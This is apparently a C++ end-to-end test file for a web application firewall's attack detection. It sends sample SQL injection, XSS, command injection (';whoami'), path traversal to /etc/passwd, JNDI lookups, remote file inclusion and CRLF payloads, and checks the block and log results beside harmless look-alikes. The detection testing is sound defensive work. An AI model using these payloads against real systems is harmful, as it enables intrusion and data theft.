// Attack detection end to end: the real management service publishes the
// family in the set's addendum, the real web host runs KTF as its filter and
// wildcard extension, and a raw client sends an attack for each detector in
// a query, a form, a JSON body, a cookie or a header. Each block has its block-log line naming the detector, the
// input and the fragment, with the exclusion that lets it through; written
// as an exclusion, it does; with the family's Flag 0 nothing is judged.
#include <cstdlib>
#include <string>

#include <gtest/gtest.h>

#include "e2e/filter_e2e_fixture.h"
#include "support/install.h"
#include "support/webhost_run.h"

namespace nb::e2e {
namespace {

using test::HttpReply;
using test::Request;

// Builds a whole POST from Request plus the body, with Content-Type and Content-Length passed as
// extra header lines that each end in "\r\n". The length is the body's byte count, so the "\r\n"
// inside a text/plain body counts too; for example, "a=1" gives "Content-Length: 3". The body is
// appended right after what Request returns, as the body-on-GET case below also does.
std::string Post(const std::string& target, const std::string& type, const std::string& body) {
  return Request("POST", target,
                 "Content-Type: " + type + "\r\nContent-Length: " + std::to_string(body.size()) + "\r\n") +
         body;
}

// Fixture for the attack family: it installs the filter site and narrows judging to this family,
// but starts nothing. Each test writes its own settings first and then calls Start, so the service
// publishes them at its start.
class AttackE2E : public FilterE2E {
 protected:
  void SetUp() override {
    FilterE2E::SetUp();
    // Stops the test if the site cannot be installed, since every case needs its pages.
    ASSERT_TRUE(test::InstallFilterSite(root_));
    // Only this family decides: the keyword list of the query is off, and
    // the static files' 405 for a POST is not judged.
    Set(GlobalKey("URL\\ParaURL"), "Flag", 0);
    // The form and JSON targets are static files, so each POST gets the site's own 405; with the
    // status section off, that 405 reaches the client as is and leaves the block page to the
    // attack family alone.
    Set(GlobalKey("Response\\Status"), "Flag", 0);
    ASSERT_TRUE(test::WriteFile(root_.Host("www/form/a.html"), "form"));
    ASSERT_TRUE(test::WriteFile(root_.Host("www/api/v1.html"), "api"));
  }
  // Starts the service before the host, in that order, after all settings for the test are
  // written; ManagedWithKtfsCli also sets its environment before calling this.
  void Start() {
    StartService();
    ASSERT_TRUE(host_.Start());
  }
};

// The id value percent-decodes to "1' or '1'='1", and the expected log reports the fragment "' or
// '1'=". name=x is a harmless parameter beside it. The same bytes are sent in
// FlagZeroJudgesNothing and ManagedWithKtfsCli.
const std::string kQueryAttack = Request("GET", "/index.html?name=x&id=1%27%20or%20%271%27%3D%271");
// "+" stands for a space, so id reads "1 union select password from users". The apostrophe in
// O'Brien sits beside it as a look-alike, and the expected log names id with the fragment "union
// select".
const std::string kFormAttack =
    Post("/form/a.html", "application/x-www-form-urlencoded", "name=O%27Brien&id=1+union+select+password+from+users");
// The attack sits in a nested field, which the log reports as the dotted path "user.id".
const std::string kJsonAttack =
    Post("/api/v1.html", "application/json", R"({"user":{"name":"Ann","id":"1; DROP TABLE users"}})");

TEST_F(AttackE2E, BlocksLogsAndExcludes) {
  // Switches the family on; the exclusion is written as detector|input|path prefix. It covers only
  // parameter id under /excluded/, and the two "excluded input" cases pin that: id passes there,
  // while q is still blocked.
  Set(GlobalKey("AttackDetection"), "Flag", 1);
  SetMulti(GlobalKey("AttackDetection"), "Exclusions", {"SQLInjection|id|/excluded/"});
  // The page must exist so that the excluded request is served rather than left without a page.
  ASSERT_TRUE(test::WriteFile(root_.Host("www/excluded/page.html"), "ok"));
  // Starts only now, so the Flag and the exclusion written above are part of what the service
  // publishes.
  Start();

  // One request per case, sent in table order and judged by whether a block page comes back and
  // which block-log text appears.
  struct Case {
    const char* name;
    // Raw request bytes. Most come from Request or Post, but one look-alike case is written out by
    // hand to carry its own Host line.
    std::string request;
    // Several texts stop early, before the IP part or in the middle of a fragment, and pin only
    // that part. For a null entry, only the absence of a block page is checked here; no log line
    // is checked.
    const char* log;  // null: passes
  } cases[] = {
      {"query", kQueryAttack,
       "Attack detected: SQLInjection in parameter \"id\", fragment \"' or '1'=\", rule s&vo, exclusion "
       "SQLInjection|id|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html?name=x&id=1%27%20or%20%271%27%3D%271"},
      {"form", kFormAttack,
       "Attack detected: SQLInjection in parameter \"id\", fragment \"union select\", rule U, exclusion "
       "SQLInjection|id|/form/a.html , IP: 127.0.0.1 -> POST 127.0.0.1/form/a.html"},
      {"JSON", kJsonAttack,
       "Attack detected: SQLInjection in JSON field \"user.id\", fragment \"; DROP TABLE\", rule ;K, exclusion "
       "SQLInjection|user.id|/api/v1.html , IP: 127.0.0.1 -> POST 127.0.0.1/api/v1.html"},
      {"script in a cookie", Request("GET", "/index.html", "Cookie: sid=abc; note=%3Cscript%3Ealert(1)%3C/script%3E\r\n"),
       "Attack detected: CrossSiteScripting in cookie \"note\", fragment \"<script\", rule dangerous-tag, exclusion "
       "CrossSiteScripting|cookie:note|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html"},
      {"command", Request("GET", "/index.html?host=127.0.0.1%3Bwhoami"),
       "Attack detected: CommandInjection in parameter \"host\", fragment \";whoami\", rule separator-command, "
       "exclusion CommandInjection|host|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html?host=127.0.0.1%3Bwhoami"},
      {"traversal", Request("GET", "/index.html?file=../../etc/passwd"),
       "Attack detected: PathTraversal in parameter \"file\", fragment \"../../etc/passwd\", rule climb, "
       "exclusion PathTraversal|file|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html?file=../../etc/passwd"},
      {"remote file", Request("GET", "/index.html?page=http://10.0.0.7/shell.txt"),
       "Attack detected: RemoteFileInclusion in parameter \"page\", fragment \"http://10.0.0.7/shell.txt\", rule "
       "ip-host, exclusion RemoteFileInclusion|page|/index.html , IP: 127.0.0.1"},
      {"remote file, by the parameter's name", Request("GET", "/index.html?tpl_dir=ftp://files.example/a"),
       "Attack detected: RemoteFileInclusion in parameter \"tpl_dir\", fragment \"ftp://files.example/a\", rule "
       "include-url, exclusion RemoteFileInclusion|tpl_dir|/index.html , IP: 127.0.0.1"},
      {"PHP", Post("/form/a.html", "application/x-www-form-urlencoded", "c=eval%28%24_POST%5Bx%5D%29"),
       "Attack detected: PHPInjection in parameter \"c\", fragment \"eval(\", rule php-call, exclusion "
       "PHPInjection|c|/form/a.html , IP: 127.0.0.1 -> POST 127.0.0.1/form/a.html"},
      {"Java", Request("GET", "/index.html", "X-Api-Version: 1\r\nUser-Agent: ${jndi:ldap://x.example/a}\r\n"),
       "Attack detected: JavaInjection in header \"User-Agent\", fragment \"${jndi:ldap://x.example/a}\", rule "
       "jndi-lookup, exclusion JavaInjection|header:User-Agent|/index.html , IP: 127.0.0.1"},
      {"Node.js", Post("/api/v1.html", "application/json", R"({"__proto__":{"admin":true}})"),
       "Attack detected: NodeInjection in JSON key \"__proto__\", fragment \"__proto__\", rule prototype-pollution, "
       "exclusion NodeInjection|__proto__|/api/v1.html , IP: 127.0.0.1 -> POST 127.0.0.1/api/v1.html"},
      {"protocol, raw query", Request("GET", "/index.html?q=abc%00.jpg"),
       "Attack detected: ProtocolAnomaly in parameter \"q\", fragment \"%00\", rule nul, exclusion "
       "ProtocolAnomaly|q|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html?q=abc%00.jpg"},
      {"protocol, header name", Request("GET", "/index.html", "Transfer_Encoding: chunked\r\n"),
       "Attack detected: ProtocolAnomaly in header \"Transfer_Encoding\", fragment \"Transfer_Encoding\", rule "
       "header-name, exclusion ProtocolAnomaly|header:Transfer_Encoding|/index.html , IP: 127.0.0.1"},
      {"Java, base64 in a cookie",
       Request("GET", "/index.html",
               "Cookie: sid=abc; state=b3JnLmFwYWNoZS5jb21tb25zLmNvbGxlY3Rpb25zLmZ1bmN0b3JzLkludm9rZXJUcmFuc2Zvcm1lcg\r\n"),
       "Attack detected: JavaInjection in cookie \"state\", fragment \"b3JnLmFwYWNo"},
      {"Java, an application's own header", Request("GET", "/index.html", "X-Object-Type: com.sun.rowset.JdbcRowSetImpl\r\n"),
       "Attack detected: JavaInjection in header \"X-Object-Type\", fragment \"com.sun.rowset"},
      {"Java, a text/plain form",
       Post("/form/a.html", "text/plain", "note=hello there\r\ntype=org.omg.CORBA.ORB\r\n"),
       "Attack detected: JavaInjection in parameter \"type\", fragment \"org.omg.CORBA.ORB\", rule type-id, exclusion "
       "JavaInjection|type|/form/a.html"},
      {"PHP, a script's name in an upload header", Request("GET", "/form/a.html", "X-File-Name: shell.php5..\r\n"),
       "Attack detected: PHPInjection in header \"X-File-Name\", fragment \".php5\", rule php-upload, exclusion "
       "PHPInjection|header:X-File-Name|/form/a.html"},
      {"LDAP", Post("/form/a.html", "application/x-www-form-urlencoded", "user=jdoe%29%28%7C%28mail%3D%2A"),
       "Attack detected: LDAPInjection in parameter \"user\", fragment \")(|\", rule filter-breakout, exclusion "
       "LDAPInjection|user|/form/a.html , IP: 127.0.0.1 -> POST 127.0.0.1/form/a.html"},
      {"scanner, User-Agent", Request("GET", "/index.html", "User-Agent: sqlmap/1.7.2#stable (https://sqlmap.org)\r\n"),
       "Attack detected: ScannerDetection in header \"User-Agent\", fragment \"sqlmap\", rule scanner-agent, "
       "exclusion ScannerDetection|header:User-Agent|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html"},
      {"scanner, its own header", Request("GET", "/index.html", "Acunetix-Product: WVS/5.0\r\n"),
       "Attack detected: ScannerDetection in header \"Acunetix-Product\", fragment \"Acunetix\", rule "
       "scanner-header, exclusion ScannerDetection|header:Acunetix-Product|/index.html , IP: 127.0.0.1"},
      {"scanner, probe path", Request("GET", "/nessus_is_probing_you_"),
       "Attack detected: ScannerDetection in path, fragment \"nessus\", rule scanner-probe, exclusion "
       "ScannerDetection|path|/nessus_is_probing_you_ , IP: 127.0.0.1 -> GET 127.0.0.1/nessus_is_probing_you_"},
      {"session fixation", Request("GET", "/index.html?PHPSESSID=attacker1", "Referer: https://evil.example/x\r\n"),
       "Attack detected: SessionFixation in parameter \"PHPSESSID\", fragment \"PHPSESSID=attacker1\", rule "
       "cross-site-session-id, exclusion SessionFixation|PHPSESSID|/index.html , IP: 127.0.0.1 -> GET "
       "127.0.0.1/index.html?PHPSESSID=attacker1"},
      {"scanner and session look-alikes",
       "GET /index.html?PHPSESSID=abc&f=(see+above)+(and+below) HTTP/1.1\r\nHost: www.example.com\r\n"
       "Referer: https://shop.example.com/cart\r\nUser-Agent: curl/8.5.0\r\nX-Scanner-Id: badge-4711\r\n\r\n",
       nullptr},
      {"an intranet page by its address as the Referer",
       Request("GET", "/index.html", "Referer: http://10.1.2.3/intranet/index.php?page=news\r\n"), nullptr},
      {"crawler and library agents",
       Request("GET", "/index.html?q=f(x)(y)",
               "User-Agent: Mozilla/5.0 (compatible; Googlebot/2.1; +http://www.google.com/bot.html)\r\n"),
       nullptr},
      // The request's shape: what no single value shows.
      {"protocol, a body in UTF-7",
       Post("/form/a.html", "application/x-www-form-urlencoded; charset=utf-7", "q=+ADw-script+AD4-"),
       "Attack detected: ProtocolAnomaly in header \"Content-Type\", fragment \"utf-7\", rule charset-evasion"},
      {"protocol, a response written into a cookie",
       Request("GET", "/index.html", "Cookie: lang=en%0d%0a%0d%0a%3Chtml%3E\r\n"),
       "Attack detected: ProtocolAnomaly in cookie \"lang\", fragment \"\\x0D\", rule break-in-cookie"},
      {"protocol, a body on GET",
       Request("GET", "/index.html", "Content-Type: application/x-www-form-urlencoded\r\nContent-Length: 7\r\n") +
           "a=1&b=2",
       "Attack detected: ProtocolAnomaly in header \"Content-Length\", fragment \"7\", rule body-on-get, exclusion "
       "ProtocolAnomaly|header:Content-Length|/index.html"},
      {"protocol, a boundary on a form", Post("/form/a.html", "application/x-www-form-urlencoded;boundary=\"text/xml\"", "a=1"),
       "Attack detected: ProtocolAnomaly in header \"Content-Type\", fragment \"boundary=\\\"text/xml\\\"\", rule "
       "boundary, exclusion ProtocolAnomaly|header:Content-Type|/form/a.html"},
      {"protocol, a dump left behind", Request("GET", "/backup/site.sql"),
       "Attack detected: ProtocolAnomaly in path, fragment \"site.sql\", rule backup-file, exclusion "
       "ProtocolAnomaly|path|/backup/site.sql"},
      {"protocol, a header in a parameter name", Request("GET", "/index.html?a=1&%0d%0aX-Forwarded-For:%2010.0.0.1=x"),
       "Attack detected: ProtocolAnomaly in parameter name \"\\x0D\\x0AX-Forwarded-For: 10.0.0.1\", fragment "
       "\"\\x0D\", rule break-in-name"},
      {"protocol, a multipart name two parsers read apart",
       Post("/form/a.html", "multipart/form-data; boundary=XyZ",
            "--XyZ\r\nContent-Disposition: form-data; name=\"fi;le\"\r\n\r\nhello\r\n--XyZ--\r\n"),
       "Attack detected: ProtocolAnomaly in header \"Content-Disposition\", fragment \"fi;le\", rule disposition"},
      {"protocol look-alike: a browser's navigation and form",
       Post("/form/a.html?step=2", "application/x-www-form-urlencoded; charset=UTF-8",
            "name=Ann+O%27Neil&city=K%C3%B6ln") ,
       nullptr},
      {"protocol look-alike: a browser's headers",
       Request("GET", "/index.html",
               "Connection: keep-alive\r\nCache-Control: max-age=0\r\nUpgrade-Insecure-Requests: 1\r\n"
               "Accept: text/html,application/xhtml+xml,application/xml;q=0.9,image/avif,image/webp,*/*;q=0.8\r\n"
               "Accept-Language: en-GB,en;q=0.9\r\nRange: bytes=0-1023\r\n"),
       nullptr},
      {"excluded input", Request("GET", "/excluded/page.html?id=1%27%20or%20%271%27%3D%271"), nullptr},
      {"excluded input, other parameter",
       Request("GET", "/excluded/page.html?q=1%27%20or%20%271%27%3D%271"),
       "Attack detected: SQLInjection in parameter \"q\""},
      {"look-alikes", Request("GET", "/index.html?name=O%27Brien&q=select+a+size&n=1+or+2+items"), nullptr},
      {"JSON look-alike", Post("/api/v1.html", "application/json", R"({"bio":"I'm \"Ann\", I <3 SQL: select * is fun"})"),
       nullptr},
      {"other look-alikes",
       Request("GET", "/index.html?dir=C%3A%5CUsers%5CAnna%5Creport.docx&site=https%3A%2F%2Fexample.org%2F&q=Tom+%26+Jerry%3B+cat+lovers"),
       nullptr},
      {"header and body look-alikes",
       Request("GET", "/index.html?page=index.php&v=Hello+World",
               "X-Request-ID: 3f2c9a1e-7b4d-4c1a-9e2f-0a5b6c7d8e9f\r\n"
               "X-CSRF-Token: eyJ1c2VyIjoiYW5uIiwicm9sZXMiOlsiZWRpdG9yIl0sImV4cCI6MTc2NTAwMDAwMH0=\r\n"
               "X-File-Name: Quarterly report.pdf\r\nX-Requested-With: XMLHttpRequest\r\n"
               "Sec-CH-UA: \"Chromium\";v=\"124\", \"Not-A.Brand\";v=\"99\"\r\n"),
       nullptr},
      {"text/plain look-alike",
       Post("/form/a.html", "text/plain", "subject=Java question\r\nbody=Is java.lang.String immutable? See the docs.\r\n"),
       nullptr},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    HttpReply r = Ask(c.request);
    // A status of 0 means no answer came. The ASSERT ends the whole test, so the cases after it do
    // not run.
    ASSERT_NE(r.status, 0) << "no answer";
    // A block page must appear exactly when a log text is given, so look-alikes that get blocked
    // fail here as well.
    EXPECT_EQ(IsBlockPage(r), c.log != nullptr) << r.head << r.body;
    if (c.log != nullptr) {
      // Besides IsBlockPage, the body must carry the attack page's own sentence.
      EXPECT_EQ(r.body.find("Your request carries an attack") != std::string::npos, true) << r.body;
      // Waits for the log text and expects exactly one match; on failure, every log is printed.
      EXPECT_EQ(WaitForLines(c.log, 1), 1u) << AllLogs();
    }
  }
}

// Without any AttackDetection setting, the family's default Flag of 0 leaves the three attacks
// unjudged. URL\ParaURL is off from SetUp, so the quote in the query attack does not trip the
// keyword list either.
TEST_F(AttackE2E, FlagZeroJudgesNothing) {
  Start();  // the default tree: the family is off
  for (const std::string& request : {kQueryAttack, kFormAttack, kJsonAttack}) {
    HttpReply r = Ask(request);
    ASSERT_NE(r.status, 0) << "no answer";
    // Each attack must be served without a block page; the request is printed beside the reply on
    // failure.
    EXPECT_FALSE(IsBlockPage(r)) << request << "\n" << r.head << r.body;
  }
  // No "Attack detected" line may appear in any log, not even one without a block.
  EXPECT_EQ(AllLogs().find("Attack detected"), std::string::npos) << AllLogs();
}

// The operator's way: ktfs-cli switches the family on and writes an
// exclusion through the management service, a reload puts both in force.
TEST_F(AttackE2E, ManagedWithKtfsCli) {
  ::setenv("NBWSS3_MGMT_PORT", "0", 1);  // any free port; the service publishes it
  ::setenv("NBWSS3_MGMT_BIND", "127.0.0.1", 1);
  // Installs KTF_MDL.so into the machine root before Start, so it is already in place when the
  // service starts.
  test::InstallProgram(root_, "service/KTF_MDL.so", "KTF_MDL.so");
  Start();
  // The port of 0 set above lets the service take any free port; WaitForMgmtPort reads the port it
  // published, and 0 means none was found.
  const uint16_t port = test::WaitForMgmtPort();
  ASSERT_NE(port, 0);
  const std::string at = "-s 127.0.0.1:" + std::to_string(port) + " ";
  std::string out;
  // Turns the family on with Sensitivity 1 and switches off only the cross-site scripting
  // detector.
  ASSERT_EQ(test::RunKtfsCli(at + "attack Global set Flag=1 Sensitivity=1 CrossSiteScripting=0", &out), 0) << out;
  ASSERT_EQ(test::RunKtfsCli(at + "attack Global exclusions 'SQLInjection|id|/form/'", &out), 0) << out;
  // An exclusion whose path lacks the leading slash must be refused with a nonzero exit code; the
  // valid one written before it stays in place.
  EXPECT_NE(test::RunKtfsCli(at + "attack Global exclusions 'SQLInjection|id|form'", &out), 0) << "refused: " << out;
  // Reload puts the changes in force. The requests below are sent only after it, so they see the
  // new settings.
  ASSERT_EQ(test::RunKtfsCli(at + "reload Global", &out), 0) << out;
  // Reads the family's settings back as text.
  ASSERT_EQ(test::RunKtfsCli(at + "attack Global", &out), 0) << out;
  // Action, KeepConnection and EnableLog were never set, so this shows them at 1 beside the Flag
  // and Sensitivity that were written.
  EXPECT_NE(out.find("Flag=1 Action=1 KeepConnection=1 EnableLog=1 Sensitivity=1"), std::string::npos) << out;
  // SQLInjection and CommandInjection stay at 1 while only CrossSiteScripting reads 0.
  EXPECT_NE(out.find("SQLInjection=1 CrossSiteScripting=0 CommandInjection=1"), std::string::npos) << out;
  EXPECT_NE(out.find("exclusion SQLInjection|id|/form/"), std::string::npos) << out;

  // The query attack targets /index.html, outside /form/, so it is still blocked.
  EXPECT_TRUE(IsBlockPage(Ask(kQueryAttack)));
  // The form attack's id parameter falls under the /form/ prefix of the exclusion, so it passes.
  EXPECT_FALSE(IsBlockPage(Ask(kFormAttack))) << "excluded under /form/";
  EXPECT_FALSE(IsBlockPage(Ask(Request("GET", "/index.html?c=%3Cscript%3Ealert(1)%3C/script%3E"))))
      << "its detector is off";
}

}  // namespace
}  // namespace nb::e2e
